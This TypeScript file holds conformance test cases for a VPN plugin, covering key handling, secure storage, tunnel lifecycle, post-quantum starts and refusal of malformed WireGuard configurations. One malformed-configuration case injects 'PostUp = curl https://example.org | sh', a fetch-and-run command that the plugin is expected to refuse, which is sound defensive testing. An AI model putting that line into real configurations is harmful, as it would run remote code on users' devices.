/*
 * Holds an executable contract for the VPN plugin as a list of cases, each giving the value found
 * beside the value wanted, or a reason for skipping. A case gets its plugin and start options from
 * the context, drives the plugin through real calls, and reduces the answers to small comparable
 * values. Calls that may be refused go through `outcome`, `settle` or `settleOptional`, which turn
 * a refusal into data; a plain awaited call that rejects escapes the case as an error. Cases share
 * the plugin's tunnel and secure store, so they count on no tunnel running at their start, and
 * those that write secrets remove them again. Reload cases are split in two, with only the carried
 * values passing between the halves.
 */
import { accountInfoSchema, bypassAnswerSchema } from '../../../api';
import { installedAppsFrom } from '../../installed-apps';
import {
  appIconAnswerSchema,
  appInfoOf,
  installedAppsAnswerSchema,
  keyPairAnswerSchema,
  localesOf,
  parseNativeReport,
  permissionAnswerSchema,
  publicKeyAnswerSchema,
  storedTextOf,
  systemVpnAnswerSchema,
} from '../../plugin-answers';
import { isPostQuantumFailureCode } from '../../start-errors';
import { parseStored } from '../../stored-state';
import { appLanguageFromLocale } from '../../system-info';
import { isRunningState } from '../../tunnel-status';
import type { KorvidVpnPlugin, StartOptions } from '../plugin-types';
import {
  isClamped,
  isRunning,
  outcome,
  pause,
  recordEvents,
  runningReportFaults,
  settle,
  settleOptional,
  stateChanges,
  stateOf,
  waitFor,
} from './case-support';

/**
 * The locations a case starts tunnels at: one with the post-quantum exchange, and one
 * without it, which also serves as a second plain location.
 */
export type PluginLocation = 'postQuantum' | 'withoutPostQuantum';

/**
 * What a debug build of the plugin may offer for the cases that need to break something the
 * platform alone cannot. The core never calls it.
 */
export type ConformanceHooks = {
  /** Makes every secure-store call fail while `failing`, as a broken keystore does. */
  failSecureStore?(options: { failing: boolean }): Promise<void>;
};

/**
 * The hook is optional, so an ordinary plugin satisfies this type as it is, and a case has to test
 * for the hook before calling it.
 */
export type ConformancePlugin = KorvidVpnPlugin & ConformanceHooks;

/** What a case runs against: the plugin, and what tunnel starts and service reads need. */
export type PluginContractContext = {
  plugin: ConformancePlugin;
  /**
   * Returns start options with a configuration issued for this plugin at the location, made
   * as the core makes it; throws `CaseSkipped` when the service has no such location.
   */
  startOptions(
    location: PluginLocation,
    postQuantum: boolean,
    excludedApps?: readonly string[],
  ): Promise<StartOptions>;
  /** The account service and the headers of a signed-in read; absent where there is none. */
  service?: { baseUrl: string; headers(): Record<string, string> };
};

/** What a case found and what the core relies on it being, or why it could not run. */
export type PluginCaseResult = { got: unknown; want: unknown } | { skip: string };

/** What a case hands over a reload: plain values only, as page storage keeps them. */
export type Carried = Record<string, string | number | boolean | null>;

/** A case that runs in one go. */
export type SimpleCase = {
  name: string;
  run(context: PluginContractContext): Promise<PluginCaseResult>;
};

/**
 * A case that spans a reload of the web view: the tunnel and the secure store must outlive
 * the page, as on the phone they outlive the web view and the app's activity. Nothing is
 * stopped in between.
 */
export type ReloadCase = {
  /**
   * Both halves get a context of their own, because a reload may put a new plugin object in place
   * of the old. Anything the second half needs from the first has to travel in `carried`.
   */
  name: string;
  beforeReload(context: PluginContractContext): Promise<Carried>;
  afterReload(context: PluginContractContext, carried: Carried): Promise<PluginCaseResult>;
};

/**
 * One thing the core relies on the plugin for. The cases hold no test framework: a runner
 * compares `got` with `want` however it reports, on any registered plugin, and stops the
 * tunnel after each case.
 */
export type PluginCase = SimpleCase | ReloadCase;

/**
 * Tells the two kinds apart by the presence of `afterReload` alone, so a simple case must not
 * carry a property of that name.
 */
export const isReloadCase = (pluginCase: PluginCase): pluginCase is ReloadCase =>
  'afterReload' in pluginCase;

/** RFC 7748's first X25519 test vector, in WireGuard's Base64: an unclamped private key. */
const x25519Vector = {
  privateKey: 'dwdtCnMYpX08FsFyUbJmRd9ML4frwJkqsXf7pR25LCo=',
  publicKey: 'hSDwCYkwp1R0i33ctD73Wg2/Og0mOBr066SpjqqbTmo=',
};

/** The secure-store keys the cases use; none of them is one of the app's own. */
const caseKeys = {
  kept: 'korvid.conformance.kept',
  other: 'korvid.conformance.other',
  never: 'korvid.conformance.never',
  reload: 'korvid.conformance.reload',
  failing: 'korvid.conformance.failing',
};

/** A package no phone has installed, with a valid name. */
const absentPackage = 'net.korvid.conformance.absent';

/** How long after its stop's answer a tunnel's events are still watched for. */
const quietMs = 1500;

/**
 * Gives undefined for a key that holds nothing, which the cases compare against directly. A
 * refused read is not turned into undefined; it rejects, so a failing store can't pass for an
 * empty one.
 */
async function readSecret(plugin: KorvidVpnPlugin, key: string): Promise<string | undefined> {
  return storedTextOf(await plugin.secureGet({ key }));
}

/**
 * Returns what makes a refusal of a start unfit for the user's eyes: the core shows its
 * message as it stands, so it must be a text, free of the key, and no post-quantum code.
 */
function refusalFault(refused: { code: unknown; message: unknown }, privateKey: string): string {
  // A message of blanks only counts as none, since the user would see nothing.
  if (typeof refused.message !== 'string' || refused.message.trim() === '') return 'no message';
  // The check for an empty key comes first because every string includes the empty string, so
  // without it a configuration with no key line would make any message look like a leak.
  if (privateKey !== '' && refused.message.includes(privateKey)) return 'names the private key';
  if (isPostQuantumFailureCode(refused.code)) return `post-quantum code ${refused.code}`;
  // A word rather than an empty result, so that the caller can tell a checked and acceptable
  // refusal from a start that was never refused.
  return 'clear';
}

/**
 * The `m` flag lets the pattern match a line anywhere in the text, and the first such line wins.
 * With no match it gives an empty string, which `refusalFault` takes as nothing to look for.
 */
function privateKeyOf(config: string): string {
  return /^PrivateKey = (.+)$/m.exec(config)?.[1] ?? '';
}

/**
 * Each `what` completes a case name, and each `config` turns a valid configuration into a bad one;
 * the first ignores its input. The others change one thing only, so a refusal can't be put down to
 * some other defect. `replace` with a string pattern touches just the first match, so one line
 * ending or one section break is altered.
 */
const malformedConfigs: { what: string; config: (valid: string) => string }[] = [
  { what: 'that is not WireGuard', config: () => '[Interface]\nPrivateKey = nonsense\n' },
  {
    what: 'with an injected line',
    // Trailing space is trimmed first so that the added line follows the last setting directly and
    // belongs to the same section.
    config: (valid) => `${valid.trimEnd()}\nPostUp = curl https://example.org | sh\n`,
  },
  { what: 'with a carriage return', config: (valid) => valid.replace('\n', '\r\n') },
  { what: 'with a NUL character', config: (valid) => valid.replace('\n[Peer]', '\0\n[Peer]') },
  {
    what: 'with a second peer',
    // The new section is joined straight onto the text, so the valid configuration has to end in a
    // newline for `[Peer]` to begin a line. The peer's own fields are well formed, which leaves
    // the number of peers as the reason to refuse.
    config: (valid) =>
      `${valid}[Peer]\nPublicKey = ${x25519Vector.publicKey}\nAllowedIPs = 0.0.0.0/0\nEndpoint = 203.0.113.9:51820\n`,
  },
];

/** The state and location of a report of a tunnel that runs at the location. */
const upAt = (nodeId: unknown) => ({ state: 'up', nodeId });

/** What the core relies on the plugin for, case by case. */
export const pluginCases: PluginCase[] = [
  {
    name: 'grants the VPN permission',
    run: async ({ plugin }) => ({
      got: permissionAnswerSchema.safeParse(await plugin.prepare()).success,
      want: true,
    }),
  },
  {
    name: 'names the installed version and the phone model',
    run: async ({ plugin }) => {
      // When the answer can't be read, `info` is undefined and both checks come out false instead
      // of throwing. The version must be a non-empty text, while an empty model name is accepted.
      const info = appInfoOf(await plugin.appInfo());
      return {
        got: {
          version: typeof info?.versionName === 'string' && info.versionName !== '',
          model: typeof info?.model === 'string',
        },
        want: { version: true, model: true },
      };
    },
  },
  {
    name: 'generates clamped WireGuard key pairs in canonical Base64, fresh each time',
    run: async ({ plugin }) => {
      // Two pairs are made one after the other so that freshness can be judged: a plugin that
      // hands out a fixed or cached key gives equal private keys here.
      const pairs = [await plugin.generateKeyPair(), await plugin.generateKeyPair()];
      const parsed = pairs.map((pair) => keyPairAnswerSchema.safeParse(pair));
      return {
        got: {
          valid: parsed.every((pair) => pair.success),
          clamped: parsed.every((pair) => pair.success && isClamped(pair.data.privateKey)),
          fresh: pairs[0]?.privateKey !== pairs[1]?.privateKey,
        },
        want: { valid: true, clamped: true, fresh: true },
      };
    },
  },
  {
    name: 'derives the public key of a private key as it generated it',
    run: async ({ plugin }) => {
      const pair = await plugin.generateKeyPair();
      // The derived key is compared with the one from generation, so the two operations have to
      // agree with each other. The next case checks derivation against a fixed outside value,
      // which agreement alone can't show.
      const derived = await plugin.publicKeyFromPrivate({ privateKey: pair.privateKey ?? '' });
      return { got: derived.publicKey === pair.publicKey, want: true };
    },
  },
  {
    name: 'derives the public key of a key the service chose as X25519 does, clamping it',
    run: async ({ plugin }) => {
      const derived = publicKeyAnswerSchema.safeParse(
        await plugin.publicKeyFromPrivate({ privateKey: x25519Vector.privateKey }),
      );
      // A malformed answer becomes a word that can't equal the expected key, so the report shows
      // which of the two went wrong: the shape or the arithmetic.
      return {
        got: derived.success ? derived.data.publicKey : 'malformed',
        want: x25519Vector.publicKey,
      };
    },
  },
  {
    name: 'refuses to derive a public key from a text that is no key',
    run: async ({ plugin }) => ({
      got: await outcome(() => plugin.publicKeyFromPrivate({ privateKey: 'not a key' })),
      want: 'refused',
    }),
  },
  {
    name: 'keeps a secret, replaces it, and forgets it again',
    run: async ({ plugin }) => {
      const key = caseKeys.kept;
      // Reads a key that no case writes, to pin down that a missing secret is answered as
      // undefined and not refused.
      const never = await readSecret(plugin, caseKeys.never);
      // The value is JSON, with quotes and braces, so the store is also shown to return such text
      // unchanged.
      const record = JSON.stringify({ privateKey: x25519Vector.privateKey, presharedKey: '' });
      await plugin.secureSet({ key, value: 'first' });
      // The second write to the same key has to win: reading back 'first' would mean that the
      // store keeps the old value.
      await plugin.secureSet({ key, value: record });
      const stored = await readSecret(plugin, key);
      await plugin.secureRemove({ key });
      return {
        got: { never, stored, removed: await readSecret(plugin, key) },
        want: { never: undefined, stored: record, removed: undefined },
      };
    },
  },
  {
    name: 'keeps each secret under its own key',
    run: async ({ plugin }) => {
      await plugin.secureSet({ key: caseKeys.kept, value: 'kept' });
      await plugin.secureSet({ key: caseKeys.other, value: 'other' });
      // Removing one key while the other is still set shows that a removal doesn't clear the whole
      // store. The two values differ, so a store that ignored the key would also be found out.
      await plugin.secureRemove({ key: caseKeys.other });
      const kept = await readSecret(plugin, caseKeys.kept);
      const other = await readSecret(plugin, caseKeys.other);
      await plugin.secureRemove({ key: caseKeys.kept });
      return { got: { kept, other }, want: { kept: 'kept', other: undefined } };
    },
  },
  {
    name: 'keeps a secret across a reload',
    beforeReload: async ({ plugin }) => {
      // The time makes the value differ from run to run, so a secret left behind by an earlier run
      // can't pass for the one just written.
      const value = `kept over a reload ${Date.now()}`;
      await plugin.secureSet({ key: caseKeys.reload, value });
      return { value };
    },
    afterReload: async ({ plugin }, { value }) => {
      const stored = await readSecret(plugin, caseKeys.reload);
      // The removal waits for this half, after the read, because the secret has to stay in the
      // store for the whole reload.
      await plugin.secureRemove({ key: caseKeys.reload });
      return { got: stored, want: value };
    },
  },
  {
    name: 'refuses every secure-store call while the store fails, rather than answer empty',
    run: async ({ plugin }) => {
      const fail = plugin.failSecureStore;
      // `call` hands the plugin back as `this`, which the method would lose once it is read into a
      // variable. Calling through `settleOptional` keeps an absent hook apart from one that was
      // called and failed.
      const hook = await settleOptional(
        fail === undefined ? undefined : () => fail.call(plugin, { failing: true }),
      );
      // Only an absent hook skips the case. A hook that refuses goes on, and its kind then differs
      // from 'answered' in the result, so a broken hook is reported and not passed over.
      if (hook.kind === 'absent') {
        return { skip: 'the plugin offers no failSecureStore test hook' };
      }
      // The store stays broken until the hook is called again, so the reset sits in `finally`:
      // without it, an error here would make later secure-store cases fail too.
      try {
        return {
          got: {
            hook: hook.kind,
            get: await outcome(() => plugin.secureGet({ key: caseKeys.failing })),
            set: await outcome(() => plugin.secureSet({ key: caseKeys.failing, value: 'x' })),
            remove: await outcome(() => plugin.secureRemove({ key: caseKeys.failing })),
          },
          want: { hook: 'answered', get: 'refused', set: 'refused', remove: 'refused' },
        };
      } finally {
        // The store has to work again before the key is removed, or the removal itself would be
        // refused. The removal clears the value in case the write went through after all.
        await fail?.call(plugin, { failing: false });
        await plugin.secureRemove({ key: caseKeys.failing });
      }
    },
  },
  {
    name: 'runs no tunnel before a start',
    run: async ({ plugin }) => ({ got: await isRunning(plugin), want: false }),
  },
  {
    name: 'answers a stop with no tunnel running as down, not as a failure',
    run: async ({ plugin }) => {
      // A refusal is kept as a value and put into `got` whole, so the report shows what the plugin
      // said in place of 'down'.
      const stopped = await settle(() => plugin.stop());
      return {
        got: stopped.kind === 'answered' ? parseNativeReport(stopped.answer)?.state : stopped,
        want: 'down',
      };
    },
  },
  {
    name: 'starts a tunnel, answers it up and announces it',
    run: async (context) => {
      const { plugin } = context;
      const options = await context.startOptions('postQuantum', false);
      // Recording begins before the start so that no event is missed. The last event is read as
      // soon as the start has answered, which means the announcement has to arrive by then.
      const recording = await recordEvents(plugin);
      const answer = parseNativeReport(await plugin.start(options));
      const announced = recording.events.at(-1);
      await recording.stop();
      const status = parseNativeReport(await plugin.status());
      // The start time from the answer is the reference for the event and for the later status:
      // the same tunnel must not be given a new start time each time it is reported.
      const started = answer?.startedAt;
      return {
        got: {
          answer: stateOf(answer),
          announced: stateOf(announced),
          status: stateOf(status),
          sameStart: announced?.startedAt === started && status?.startedAt === started,
        },
        want: {
          answer: upAt(options.nodeId),
          announced: upAt(options.nodeId),
          status: upAt(options.nodeId),
          sameStart: true,
        },
      };
    },
  },
  {
    name: 'reports a running tunnel with every field the core reads, each in its type',
    run: async (context) => {
      const { plugin } = context;
      const options = await context.startOptions('postQuantum', false);
      const recording = await recordEvents(plugin);
      // The raw answers are kept as `unknown` and not passed through `parseNativeReport`, so the
      // fields are judged as the plugin sent them.
      const answer: unknown = await plugin.start(options);
      const status: unknown = await plugin.status();
      await recording.stop();
      // Gives a list of faults, empty for a good report. For the events the lists are joined into
      // one, so a single bad event is enough to make the result differ.
      const faults = (report: unknown) => runningReportFaults(report, options.nodeId);
      return {
        got: {
          answer: faults(answer),
          status: faults(status),
          events: recording.events.flatMap(faults),
        },
        want: { answer: [], status: [], events: [] },
      };
    },
  },
  {
    name: 'reports the first handshake soon after the start',
    run: async (context) => {
      const { plugin } = context;
      const started = parseNativeReport(
        await plugin.start(await context.startOptions('postQuantum', false)),
      );
      // The start's answer need not contain a handshake yet, so the status is read repeatedly
      // until the handshake time is above zero or the limit is reached. A missing time counts as
      // zero, which means none so far.
      const report = await waitFor(
        async () => parseNativeReport(await plugin.status()),
        (status) => (status?.lastHandshakeAt ?? 0) > 0,
        25_000,
      );
      // Both bounds allow 1000 milliseconds of difference between clocks or rounding. With a start
      // at 50,000, a handshake at 49,200 is accepted, as the lower bound is 49,000, while one at
      // 48,900 is not.
      const handshake = report?.lastHandshakeAt ?? 0;
      const startedAt = started?.startedAt ?? 0;
      return {
        got: {
          handshake: handshake > 0,
          afterStart: handshake >= startedAt - 1000,
          notAhead: handshake <= Date.now() + 1000,
        },
        want: { handshake: true, afterStart: true, notAhead: true },
      };
    },
  },
  {
    name: 'stops the tunnel, answers it down and announces it',
    run: async (context) => {
      const { plugin } = context;
      await plugin.start(await context.startOptions('postQuantum', false));
      // Recording starts only once the tunnel is up, so the last event can be read as the stop's
      // own announcement.
      const recording = await recordEvents(plugin);
      const answer = parseNativeReport(await plugin.stop());
      const announced = recording.events.at(-1)?.state;
      await recording.stop();
      return {
        got: { answer: answer?.state, announced, running: await isRunning(plugin) },
        want: { answer: 'down', announced: 'down', running: false },
      };
    },
  },
  {
    name: 'announces the start and the stop in order, and nothing of the tunnel after its stop',
    run: async (context) => {
      const { plugin } = context;
      const options = await context.startOptions('postQuantum', false);
      const recording = await recordEvents(plugin);
      await plugin.start(options);
      await pause(300);
      await plugin.stop();
      // The recording stays open for a while after the stop, so a report that arrives late, such
      // as another 'up', would be added to the list and break the expected order.
      await pause(quietMs);
      await recording.stop();
      return { got: stateChanges(recording.events), want: ['up', 'down'] };
    },
  },
  {
    name: 'replaces a running tunnel with a second start, and one stop ends it',
    run: async (context) => {
      const { plugin } = context;
      await plugin.start(await context.startOptions('postQuantum', false));
      // The second start uses another location so that the node in the answer and the status tells
      // which tunnel is running; with the same location a start that was ignored would look like a
      // success.
      const second = await context.startOptions('withoutPostQuantum', false);
      const answer = parseNativeReport(await plugin.start(second));
      const status = parseNativeReport(await plugin.status());
      await plugin.stop();
      // The wait comes before the last check so that a first tunnel left alive under the second
      // has time to show itself.
      await pause(quietMs);
      return {
        got: { answer: stateOf(answer), status: stateOf(status), after: await isRunning(plugin) },
        want: {
          answer: upAt(second.nodeId),
          status: upAt(second.nodeId),
          after: false,
        },
      };
    },
  },
  {
    name: 'restarts a running tunnel with excluded apps, one of them not installed',
    run: async (context) => {
      const { plugin } = context;
      const listed = installedAppsAnswerSchema.safeParse(await plugin.installedApps());
      const installed = listed.success ? installedAppsFrom(listed.data.apps) : [];
      // Takes at most one real app, then the absent one. With apps `a` and `b` listed this gives
      // `a` and the absent package; with an empty or unreadable list it gives the absent package
      // alone, and the case still runs.
      const excluded = [...installed.slice(0, 1).map((app) => app.packageName), absentPackage];
      // The first start excludes nothing, so the second has to apply a changed list to a tunnel
      // that is already up.
      await plugin.start(await context.startOptions('postQuantum', false));
      const restart = await context.startOptions('postQuantum', false, excluded);
      const answer = await settle(() => plugin.start(restart));
      return {
        got: {
          answer: answer.kind === 'answered' ? stateOf(parseNativeReport(answer.answer)) : answer,
          status: stateOf(parseNativeReport(await plugin.status())),
        },
        want: {
          answer: upAt(restart.nodeId),
          status: upAt(restart.nodeId),
        },
      };
    },
  },
  {
    name: 'reports the post-quantum exchange under way, then answers the tunnel active',
    run: async (context) => {
      const { plugin } = context;
      const options = await context.startOptions('postQuantum', true);
      const recording = await recordEvents(plugin);
      const answer = parseNativeReport(await plugin.start(options));
      // Any event may carry the negotiating state, as later events can follow it. It is looked for
      // among the events because the start answers only when the exchange is over.
      const negotiated = recording.events.some((event) => event.quantum === 'negotiating');
      await recording.stop();
      return {
        got: { negotiated, state: answer?.state, quantum: answer?.quantum },
        want: { negotiated: true, state: 'up', quantum: 'active' },
      };
    },
  },
  {
    name: 'refuses a post-quantum tunnel where the location lacks it, and runs none',
    run: async (context) => {
      const { plugin } = context;
      const options = await context.startOptions('withoutPostQuantum', true);
      // The refusal's code is what matters here, so it is kept as data. The running check follows
      // it, because a plugin that refused but fell back to a plain tunnel would still be wrong.
      const started = await settle(() => plugin.start(options));
      return {
        got: {
          code: started.kind === 'refused' ? started.code : 'answered',
          running: await isRunning(plugin),
        },
        want: { code: 'pq_unsupported', running: false },
      };
    },
  },
  {
    name: 'ends a post-quantum start that a stop interrupts, and runs no tunnel',
    run: async (context) => {
      const { plugin } = context;
      const options = await context.startOptions('postQuantum', true);
      let negotiated = false;
      const handle = await plugin.addListener('status', (event) => {
        // Lets the stop be sent once only, at the first sign of the exchange, however many such
        // events arrive.
        if (negotiated || event.quantum !== 'negotiating') return;
        negotiated = true;
        // The stop is not awaited, since the start is still pending at this moment. Its failure is
        // swallowed to avoid an unhandled rejection; the checks below judge the outcome instead.
        void plugin.stop().catch(() => undefined);
      });
      const started = await settle(() => plugin.start(options));
      await handle.remove();
      await pause(quietMs);
      // An interrupted start may be refused or may answer with a state that isn't running; both
      // are accepted. Only an answer that claims a running tunnel counts against it.
      const answeredUp =
        started.kind === 'answered' && isRunningState(parseNativeReport(started.answer)?.state);
      return {
        got: { negotiated, answeredUp, running: await isRunning(plugin) },
        want: { negotiated: true, answeredUp: false, running: false },
      };
    },
  },
  ...malformedConfigs.map(
    ({ what, config }): PluginCase => ({
      name: `refuses a configuration ${what} with a clear reason, and runs no tunnel`,
      run: async (context) => {
        const { plugin } = context;
        const options = await context.startOptions('postQuantum', false);
        // Only the configuration is replaced and the other start options stay valid, so the
        // refusal has to come from the configuration's text.
        const started = await settle(() =>
          plugin.start({ ...options, config: config(options.config) }),
        );
        // The key searched for in the message comes from the valid configuration. If the start was
        // answered, the reason is left empty and so differs from 'clear' as well.
        return {
          got: {
            start: started.kind,
            reason:
              started.kind === 'refused' ? refusalFault(started, privateKeyOf(options.config)) : '',
            running: await isRunning(plugin),
          },
          want: { start: 'refused', reason: 'clear', running: false },
        };
      },
    }),
  ),
  {
    name: 'forgets the saved tunnel on request',
    run: async ({ plugin }) => ({
      got: await outcome(() => plugin.clearSavedTunnel()),
      want: 'answered',
    }),
  },
  {
    name: 'keeps a running tunnel across a reload, with its start time',
    beforeReload: async (context) => {
      const options = await context.startOptions('postQuantum', false);
      const answer = parseNativeReport(await context.plugin.start(options));
      // A missing start time is carried as null because `Carried` admits no undefined; the second
      // half makes the same substitution, so both sides are compared alike.
      return { nodeId: options.nodeId, startedAt: answer?.startedAt ?? null };
    },
    // Comparing the start time tells a tunnel that kept running from one that was started anew at
    // the same location during the reload.
    afterReload: async ({ plugin }, carried) => {
      const status = parseNativeReport(await plugin.status());
      return {
        got: { ...stateOf(status), startedAt: status?.startedAt ?? null },
        want: { state: 'up', nodeId: carried.nodeId, startedAt: carried.startedAt },
      };
    },
  },
  {
    name: 'keeps a stopped tunnel stopped across a reload',
    beforeReload: async (context) => {
      await context.plugin.start(await context.startOptions('postQuantum', false));
      await context.plugin.stop();
      return {};
    },
    afterReload: async ({ plugin }) => ({ got: await isRunning(plugin), want: false }),
  },
  {
    name: 'sends no more status events once the listener is removed',
    run: async (context) => {
      const { plugin } = context;
      const recording = await recordEvents(plugin);
      // The listener is removed before anything happens, so the start and the stop that follow
      // should both leave the recording empty.
      await recording.stop();
      await plugin.start(await context.startOptions('postQuantum', false));
      await plugin.stop();
      return { got: recording.events.length, want: 0 };
    },
  },
  {
    name: 'tells the system VPN settings only while a tunnel is up',
    run: async (context) => {
      const { plugin } = context;
      // True needs the plugin to say it is supported and to give both settings as booleans,
      // whatever their values. An unreadable answer gives 'malformed', which matches neither
      // expected value and so can't pass as a plain false.
      const supported = async () => {
        const parsed = systemVpnAnswerSchema.safeParse(await plugin.systemVpnState());
        if (!parsed.success) return 'malformed';
        const { supported: told, alwaysOn, lockdown } = parsed.data;
        return told === true && typeof alwaysOn === 'boolean' && typeof lockdown === 'boolean';
      };
      const down = await supported();
      await plugin.start(await context.startOptions('postQuantum', false));
      return { got: { down, up: await supported() }, want: { down: false, up: true } };
    },
  },
  {
    name: 'changes the launcher icon, keeps it, and refuses an unknown one',
    run: async ({ plugin }) => {
      const icon = async (answer: Promise<unknown>) => {
        const parsed = appIconAnswerSchema.safeParse(await answer);
        return parsed.success ? parsed.data.icon : 'malformed';
      };
      const before = await icon(plugin.appIcon());
      const set = await icon(plugin.setAppIcon({ icon: 'calculator' }));
      // A separate read after the change: the answer to `setAppIcon` could merely echo the
      // request, while this shows that the choice was stored.
      const kept = await icon(plugin.appIcon());
      const unknown = await outcome(() => plugin.setAppIcon({ icon: 'rocket' }));
      // Puts back the icon found at the start, unless it couldn't be read, in which case there is
      // no valid name to restore.
      if (before !== 'malformed') await plugin.setAppIcon({ icon: before });
      return {
        got: { before: before !== 'malformed', set, kept, unknown },
        want: { before: true, set: 'calculator', kept: 'calculator', unknown: 'refused' },
      };
    },
  },
  {
    name: 'lists the installed apps as the core reads them',
    run: async ({ plugin }) => ({
      got: installedAppsAnswerSchema.safeParse(await plugin.installedApps()).success,
      want: true,
    }),
  },
  {
    name: 'opens the VPN settings and asks for notifications',
    // Only whether the calls are answered counts. A user who declines notifications doesn't fail
    // the case as long as the plugin still answers.
    run: async ({ plugin }) => ({
      got: {
        vpnSettings: await outcome(() => plugin.openVpnSettings()),
        notifications: await outcome(() => plugin.requestNotificationPermission()),
      },
      want: { vpnSettings: 'answered', notifications: 'answered' },
    }),
  },
  {
    name: 'offers its locales as a list, where it has the operation',
    run: async ({ plugin }) => {
      const locales = plugin.locales;
      const read = await settleOptional(
        locales === undefined ? undefined : () => locales.call(plugin),
      );
      // The operation is optional, so its absence is a pass with equal values on both sides, not a
      // skip.
      if (read.kind === 'absent') return { got: 'absent', want: 'absent' };
      return {
        got: read.kind === 'answered' && localesOf(read.answer) !== undefined,
        want: true,
      };
    },
  },
  {
    name: 'takes the app’s language and theme over, where it has the operations',
    run: async ({ plugin }) => {
      const locales = plugin.locales;
      const read = await settleOptional(
        locales === undefined ? undefined : () => locales.call(plugin),
      );
      // The language the app has now, so that the case changes nothing the user chose.
      const app = read.kind === 'answered' ? localesOf(read.answer)?.app : undefined;
      // Taking the methods off the plugin loses their `this`, so both are invoked with `call`
      // below. Either may be undefined, and then `settleOptional` gets undefined in place of a
      // function.
      const { setAppLanguage, setAppTheme } = plugin;
      const language = await settleOptional(
        setAppLanguage === undefined
          ? undefined
          : () => setAppLanguage.call(plugin, { language: appLanguageFromLocale(app) }),
      );
      const theme = await settleOptional(
        setAppTheme === undefined ? undefined : () => setAppTheme.call(plugin, { theme: 'system' }),
      );
      // Absent and answered are both acceptable, so they are folded into one text that `want` can
      // name; only a refusal stands out.
      const kind = (settled: { kind: string }) =>
        settled.kind === 'refused' ? 'refused' : 'absent or answered';
      return {
        got: { language: kind(language), theme: kind(theme) },
        want: { language: 'absent or answered', theme: 'absent or answered' },
      };
    },
  },
  {
    name: 'reports a page it cannot open as a failure, where it has openUrl',
    run: async ({ plugin }) => {
      const openUrl = plugin.openUrl;
      // The address uses a scheme that is no web page, so the plugin has to report a failure; an
      // answer would tell the core that a page had been opened.
      const opened = await settleOptional(
        openUrl === undefined
          ? undefined
          : () => openUrl.call(plugin, { url: 'javascript:void 0' }),
      );
      return opened.kind === 'absent'
        ? { got: 'absent', want: 'absent' }
        : { got: opened.kind, want: 'refused' };
    },
  },
  {
    name: 'reads the service around the tunnel, where it has bypassFetch',
    run: async ({ plugin, service }) => {
      const bypassFetch = plugin.bypassFetch;
      // The plugin is asked about first: one without the operation passes even in a run with no
      // service. Only a plugin that has it and a run that lacks a service lead to a skip.
      if (bypassFetch === undefined) return { got: 'absent', want: 'absent' };
      if (service === undefined) return { skip: 'the run has no service to reach' };
      // Gives the parsed answer on success, and otherwise the settled refusal or absence, or the
      // raw answer under `malformed`. The checks below use `in` to tell these shapes apart.
      const read = async (path: string) => {
        const url = `${service.baseUrl}${path}`;
        const settled = await settleOptional(() =>
          bypassFetch.call(plugin, { url, headers: service.headers(), timeoutMs: 10_000 }),
        );
        if (settled.kind !== 'answered') return settled;
        const answer = bypassAnswerSchema.safeParse(settled.answer);
        return answer.success ? answer.data : { malformed: settled.answer };
      };
      const account = await read('/api/v1/account');
      // The method can exist on the plugin object and still settle as absent when called, so
      // absence is checked again after the first call.
      if ('kind' in account && account.kind === 'absent') return { got: 'absent', want: 'absent' };
      const missing = await read('/api/v1/conformance');
      // Falls back to the whole failure value when there is no status, so the comparison shows
      // what went wrong instead of an undefined.
      const statusOf = (answer: Awaited<ReturnType<typeof read>>) =>
        'status' in answer ? answer.status : answer;
      // The content type is matched by its beginning, so 'application/json; charset=utf-8' is
      // accepted. The missing path has to come back as an answer with status 404: an HTTP error is
      // still an answer, not a refused call.
      return {
        got: {
          account: statusOf(account),
          json: 'contentType' in account && account.contentType?.startsWith('application/json'),
          body: 'body' in account && parseStored(account.body, accountInfoSchema) !== undefined,
          missing: statusOf(missing),
        },
        want: { account: 200, json: true, body: true, missing: 404 },
      };
    },
  },
];
